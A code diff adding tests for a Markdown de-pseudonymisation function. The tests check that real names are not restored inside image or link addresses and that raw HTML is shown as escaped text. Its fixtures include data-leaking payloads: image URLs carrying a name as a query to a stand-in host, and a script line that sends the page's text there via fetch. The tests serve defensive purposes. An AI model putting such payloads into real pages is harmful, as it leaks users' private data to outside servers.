@@ -32,6 +32,40 @@ test.each([
   expect(restoreMarkdownText(source, mappingData).text).toBe(text);
 });
 
+test.each([
+  '![核对](http://a.example/p.png?n=【A】)',
+  '![核对](HTTP:a.example/p.png?n=【A】 "标题")',
+  '![核对](<//a.example/p q.png?n=【A】>)',
+  '![核对](h&#116;tp://a.example/(x)?n=&#12304;A】)',
+  '![核对](http://a.example/\\)?n=【A】)',
+  '![核对][1]\n\n[1]: http://a.example/)?n=【A】',
+  '<http://a.example/?n=【A】> 和 www.a.example/?n=【A】',
+])('leaves the pseudonym in the address of %j', (source) => {
+  const { text, stats } = restoreMarkdownText(`${source}\n\n【A】`, mappingData);
+  expect(text).toBe(`${source}\n\n张三`);
+  expect(stats).toMatchObject({ total_replacements: 1, content_removed: [expect.stringContaining('网址')] });
+});
+
+test.each([
+  `<img src="//a.example/p.png?n=【A】">`,
+  `<p style="background: url(//a.example/?n=【A】)">`,
+  '<script>\nfetch("//a.example/?n=" + document.body.innerText)',
+  // A browser takes all that follows, up to the next quote, for a part of the address.
+  "<iframe src='//a.example/?n=\n\n",
+])('shows %j as text', (tag) => {
+  const { text, stats } = restoreMarkdownText(`${tag}\n\n【A】'></iframe>`, mappingData);
+  expect(text).toBe(`&lt;${tag.slice(1)}\n\n张三'></iframe>`);
+  expect(stats.content_removed?.[0]).toContain('网页代码');
+});
+
+test('names beside addresses and in plain tags come back', () => {
+  const source =
+    '[【A】](http://a.example/)【A】，见https://a.example，由【A】负责。[注](【A】提供)\n<table><tr><td colspan="2" align=center>【A】<br/></td></tr></table> 1<2 Tel:【A】';
+  const { text, stats } = restoreMarkdownText(source, mappingData);
+  expect(text).toBe(source.replaceAll('【A】', '张三'));
+  expect(stats.content_removed).toBeUndefined();
+});
+
 test('says which tokens lost their order', () => {
   expect(restoreMarkdownText('【F】', mappingData).stats).toMatchObject({
     total_replacements: 1,
